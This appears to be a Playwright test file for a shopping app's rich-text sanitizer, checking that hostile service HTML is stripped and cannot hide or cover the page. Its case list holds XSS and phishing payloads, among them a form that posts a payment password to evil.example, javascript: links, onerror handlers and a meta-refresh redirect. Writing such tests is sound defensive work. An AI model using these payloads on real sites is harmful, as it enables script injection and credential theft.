// Service HTML is shown through one sanitizing view; hostile markup must neither run, restyle nor
// cover the app, nor take the user anywhere outside the web.
import { expect, test, topPage } from './fixtures'

interface HostileCase {
  name: string
  html: string
  /** What the view holds afterwards, as Chromium writes it. */
  shown: string
}

const cases: HostileCase[] = [
  { name: 'a style sheet that hides the app', html: '<style>body{display:none}</style><p>正文</p>', shown: '<p>正文</p>' },
  {
    name: 'a block fixed over every screen',
    html: '<div style="position:fixed;inset:0;z-index:9999;background:#fff">遮住</div>',
    shown: '<div>遮住</div>',
  },
  {
    name: 'a form that posts a payment password elsewhere',
    html: '<form action="https://evil.example/steal" method="post"><input name="pw" placeholder="支付密码"><button>确认</button></form><p>后文</p>',
    shown: '确认<p>后文</p>',
  },
  { name: 'a frame', html: '<iframe src="https://evil.example/"></iframe><p>后文</p>', shown: '<p>后文</p>' },
  {
    name: 'a picture whose error handler runs script',
    html: '<img src="/nowhere.png" onerror="window.__pwned=1">',
    shown: '<img src="/nowhere.png">',
  },
  { name: 'a picture with a script address', html: '<img src="javascript:window.__pwned=1">', shown: '<img>' },
  { name: 'a script link', html: '<a href="javascript:window.__pwned=1">点我</a>', shown: '<a>点我</a>' },
  {
    name: 'a web link, which opens beside the app',
    html: '<a href="https://example.com/a" target="_self">外链</a>',
    shown: '<a href="https://example.com/a" target="_blank" rel="noopener noreferrer">外链</a>',
  },
  { name: 'a link that would replace the app', html: '<a href="/pages/user/renew">续费</a>', shown: '<a>续费</a>' },
  { name: "the app's own class names", html: '<div class="van-overlay page-host">层</div>', shown: '<div>层</div>' },
  {
    name: "inline style beyond the text's own look",
    html: '<p style="color: red; font-weight: bold; position: absolute; top: 0; display: none; text-align: center; width: 2000px">样式</p>',
    shown: '<p style="color: red; font-weight: bold; text-align: center">样式</p>',
  },
  {
    name: 'style values that fetch or escape',
    html: '<p style="background-color: url(https://evil.example/x.png); color: var(--x); font-size: 16px !important">值</p>',
    shown: '<p>值</p>',
  },
  {
    name: 'page-wide tags',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><p>文</p>',
    shown: '<p>文</p>',
  },
  {
    name: 'script inside a drawing',
    html: '<svg><script>window.__pwned=1</script><circle r="9999"></circle></svg><p>文</p>',
    shown: '<p>文</p>',
  },
]

test.describe('service HTML', () => {
  test("keeps an article's headings, lists, tables, pictures and text style", async ({ page }) => {
    await page.goto('/pages/harness/rich-text')
    const top = topPage(page)
    const article =
      '<h2>标题</h2><p style="text-align: center; font-size: 18px">居中<strong>加粗</strong><em>斜体</em></p><ul><li>一</li></ul>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table><img src="https://example.com/a.png" alt="图">'
    await top.getByLabel('HTML').fill(article)
    await top.getByRole('button', { name: '显示' }).click()
    await expect(top.getByRole('heading', { name: '标题' })).toBeVisible()
    await expect(top.getByTestId('rich').locator('p')).toHaveAttribute('style', 'text-align: center; font-size: 18px')
    await expect(top.getByRole('cell', { name: '格' })).toHaveAttribute('colspan', '2')
    await expect(top.getByRole('img', { name: '图' })).toHaveAttribute('src', 'https://example.com/a.png')
  })

  test('shows hostile snippets harmlessly', async ({ page }) => {
    await page.goto('/pages/harness/rich-text')
    const top = topPage(page)
    const show = top.getByRole('button', { name: '显示' })
    for (const { name, html, shown } of cases) {
      await test.step(name, async () => {
        await top.getByLabel('HTML').fill(html)
        await show.click()
        await expect(top.getByTestId('rich').locator('.s-rich-text__html')).toHaveJSProperty('innerHTML', shown)
        await expect(top.getByText('富文本测试页')).toBeVisible()
        // Nothing lies over the app: the button is still what a tap on it reaches.
        const reached = await show.evaluate((button) => {
          const box = button.getBoundingClientRect()
          return document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2) === button
        })
        expect(reached).toBe(true)
        expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
      })
    }
  })

  test('a goods description with a style sheet leaves the detail page visible', async ({ page, standin }) => {
    await page.goto('/pages/map/good-detail?id=1')
    const detail = topPage(page)
    await expect(detail.getByRole('button', { name: '加入购物车' })).toBeEnabled()
    const goods = await page.evaluate(
      async () => (await (await fetch('/app-api/music/goods/get?id=1')).json()) as { data: Record<string, unknown> },
    )
    await standin.script({
      method: 'GET',
      path: '/app-api/music/goods/get',
      reply: { code: 0, msg: '', data: { ...goods.data, content: '<style>body{display:none}</style><p>乐器说明</p>' } },
    })
    await page.reload()
    await expect(detail.getByText('乐器说明')).toBeVisible()
    await expect(detail.getByRole('button', { name: '加入购物车' })).toBeVisible()
  })
})
